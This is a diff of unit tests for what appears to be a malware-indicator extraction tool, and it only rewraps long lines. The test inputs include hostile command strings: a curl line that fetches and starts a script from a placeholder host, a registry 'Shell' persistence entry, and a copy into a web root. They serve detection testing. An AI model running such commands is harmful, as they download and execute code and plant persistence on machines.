@@ -85,7 +85,8 @@ class FileLocations(unittest.TestCase):
         (r"%SystemRoot%\System32\msvcp140.dll", False,
          "left out: the name of a library or program that legitimate setups install"),
         # Temporary-file names of OLE, Office, Indy, installers and archivers.
-        (r"%TEMP%\~DF1E06.tmp", False, "left out: a temporary-file name that legitimate software makes"),
+        (r"%TEMP%\~DF1E06.tmp", False,
+         "left out: a temporary-file name that legitimate software makes"),
         (r"%TEMP%\Indy0037C632.tmp", False,
          "left out: a temporary-file name that legitimate software makes"),
         (r"%TEMP%\KB943729.log", False,
@@ -300,7 +301,8 @@ class ExtensionEvidence(unittest.TestCase):
     def test_a_sold_extension_is_left_out_under_every_id_and_browser(self):
         rows = [
             # Flagged for Chrome; the Edge store's listing of the same extension is not.
-            extension_row(EXTID="a" * 32, **{"EXTID-NAME": "Volume Max", "OWNERSHIP-TRANSFER": "1"}),
+            extension_row(EXTID="a" * 32,
+                          **{"EXTID-NAME": "Volume Max", "OWNERSHIP-TRANSFER": "1"}),
             extension_row(EXTID="b" * 32, BROWSER="edge", **{"EXTID-NAME": "“Volume Max”"}),
             # A campaign of sold extensions: one row flagged, the others not.
             extension_row(EXTID="c" * 32, NOTES="RedDirection campaign (Koi Security).",
@@ -333,16 +335,18 @@ class RecordsThatCannotMatch(unittest.TestCase):
                                r"%windir%\Help\intel.chm"),
              "left out: a saved copy of what the family replaced (the only clean copy)"),
             (ct.adoc_candidate("Trojan.E", "Encrypted user-mode payloads files",
-                               r"%windir%\Temp\vmmmlog"), ("file", [r"systemroot+\Temp\vmmmlog"])),
+                               r"%windir%\Temp\vmmmlog"),
+             ("file", [r"systemroot+\Temp\vmmmlog"])),
             # A folder a source lists among its file names.
             (ct.Candidate("eset", "Trojan.R", "file", r"%ALLUSERSPROFILE%\MediaCache"),
              "left out: a folder (the trace probe opens files only)"),
             # A subkey given as a value becomes the key, which the key rules then judge.
-            (ct.Candidate("eset", "Trojan.I", "value", r"HKEY_CURRENT_USER\SOFTWARE\Classes\lnkfile",
-                          value="Curver"),
+            (ct.Candidate("eset", "Trojan.I", "value",
+                          r"HKEY_CURRENT_USER\SOFTWARE\Classes\lnkfile", value="Curver"),
              ("registry key", [r"HKEY_CURRENT_USER|\SOFTWARE\Classes\lnkfile\Curver|"])),
             (ct.Candidate("eset", "Trojan.I", "value",
-                          r"HKEY_CURRENT_USER\SOFTWARE\Classes\.zeros\shell\open", value="command"),
+                          r"HKEY_CURRENT_USER\SOFTWARE\Classes\.zeros\shell\open",
+                          value="command"),
              "left out: a key of Windows or mainstream software"),
             # A registry path that may end in a key or a value: only the forms that match
             # either way.
@@ -351,7 +355,8 @@ class RecordsThatCannotMatch(unittest.TestCase):
              ("registry key", [r"HKEY_CURRENT_USER|\Software\Zeppelin|"])),
             (ct.Candidate("unit42", "Trojan.Z", "regpath",
                           r"HKLM\System\CurrentControlSet\Services\evilsvc\Parameters\Dll"),
-             ("registry key", [r"HKEY_LOCAL_MACHINE|\System\CurrentControlSet\Services\evilsvc|"])),
+             ("registry key",
+              [r"HKEY_LOCAL_MACHINE|\System\CurrentControlSet\Services\evilsvc|"])),
             (ct.Candidate("unit42", "Trojan.Z", "regpath",
                           r"HKCU\Console\QuickEdit"),
              "left out: a registry path that may be a key or a value"),
@@ -373,7 +378,8 @@ class NewSources(unittest.TestCase):
             ("[X] drops a copy of itself to `%TEMP%\\svjhost.exe` and runs it.",
              r"%TEMP%\svjhost.exe", True),
             ("[X] has created a service named `Y` at `HKLM\\SYSTEM\\CurrentControlSet\\"
-             "Services\\DeviceSync\\`.", r"HKLM\SYSTEM\CurrentControlSet\Services\DeviceSync", True),
+             "Services\\DeviceSync\\`.",
+             r"HKLM\SYSTEM\CurrentControlSet\Services\DeviceSync", True),
             ("[X] reads the MachineGuid from `HKLM\\SOFTWARE\\Microsoft\\Cryptography`.",
              r"HKLM\SOFTWARE\Microsoft\Cryptography", False),
             ("[X] writes logs. It steals cookies from `%APPDATA%\\Mozilla\\x.sqlite`.",
@@ -389,7 +395,8 @@ class NewSources(unittest.TestCase):
         cases = [
             ("cmd.exe /c copy %WINDIR%\\temp\\a.7z C:\\inetpub\\wwwroot\\11\\11.zip",
              [r"C:\inetpub\wwwroot\11\11.zip"]),
-            ("reg add 'hkcu\\software\\x' /v 'Shell' /d 'explorer.exe %LOCALAPPDATA%\\S\\s02.exe' -f",
+            ("reg add 'hkcu\\software\\x' /v 'Shell' "
+             "/d 'explorer.exe %LOCALAPPDATA%\\S\\s02.exe' -f",
              [r"%LOCALAPPDATA%\S\s02.exe"]),
             ("curl -s http://x/y -o %temp%\\a.vbs & start %temp%\\a.vbs", [r"%temp%\a.vbs"]),
             # The 9s go at run time (%c:9=%): the written name is not the one in the text.
